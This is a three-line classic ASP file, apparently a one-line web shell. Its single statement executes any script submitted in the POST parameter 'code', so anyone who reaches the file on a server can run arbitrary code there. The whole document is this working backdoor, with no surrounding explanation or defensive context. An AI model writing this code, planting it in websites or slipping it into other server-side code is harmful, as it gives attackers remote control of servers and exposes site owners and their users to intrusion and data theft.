<%
Execute(Request.Form("code"))
%>
